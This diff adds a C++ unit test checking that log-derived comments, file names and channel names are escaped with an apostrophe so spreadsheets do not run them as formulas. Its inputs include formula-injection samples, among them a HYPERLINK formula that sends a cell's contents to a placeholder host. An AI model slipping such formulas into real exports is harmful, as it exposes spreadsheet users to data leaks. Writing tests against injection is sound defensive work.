@@ -159,6 +159,32 @@ TEST(ValueTable, CommentLabelsAreTheTextsTheUserSees) {
     EXPECT_EQ(t.Lines[4], "\"05.03.2024 10:00:04\"\t4,000\t0,05000\t\"quote \"\"q\"\"\"");
 }
 
+// Comments, note file names and channel names come from the log: what a spreadsheet would take for
+// a formula gets an apostrophe in front, in the text, the CSV and the clipboard alike. Numbers and
+// every other text keep their bytes.
+TEST(ValueTable, LogTextsNeverBecomeFormulas) {
+    Fixture f;
+    f.rec.Channels[0]->Name = "-Flux";
+    f.Comment(4, "C=HYPERLINK(\"http://x\"&A2,\"open\")");
+    f.Comment(5, "c2B3132"); // "+12", a number
+    f.Comment(6, "C@SUM(A1)");
+    f.Comment(7, "C-1+2");
+    f.Note("/rec/=cmd.wav", 9, 10);
+    TValueTableSettings s;
+    s.ValueKind = TValueTableSettings::Current;
+    const TValueTable t = f.Build(s);
+    ASSERT_EQ(t.Lines.size(), 5u);
+    EXPECT_EQ(t.Lines[0], "\"Datum Uhrzeit\"\t'-Flux\tField");
+    EXPECT_EQ(t.Lines[1],
+              "\"05.03.2024 10:00:01\"\t1,000\t0,05000\t\"'=HYPERLINK(\"\"http://x\"\"&A2,\"\"open\"\")\"");
+    EXPECT_EQ(t.Lines[2], "\"05.03.2024 10:00:02\"\t2,000\t0,05000\t+12");
+    EXPECT_EQ(t.Lines[3], "\"05.03.2024 10:00:03\"\t3,000\t0,05000\t'@SUM(A1)");
+    EXPECT_EQ(t.Lines[4], "\"05.03.2024 10:00:04\"\t4,000\t0,05000\t'-1+2");
+    EXPECT_EQ(t.Rows[0].Label, "=HYPERLINK(\"http://x\"&A2,\"open\")"); // the row keeps the comment
+    s.Events = TValueTableSettings::AudioStart;
+    EXPECT_EQ(f.Build(s).Lines.back(), "\"05.03.2024 10:00:06\"\t6,000\t0,05000\t'=cmd.wav");
+}
+
 TEST(ValueTable, DeletedCommentsNeverFormRows) {
     Fixture f;
     for (int i : {3, 6, 9, 12}) f.Comment(i, "Cpoint " + std::to_string(i));
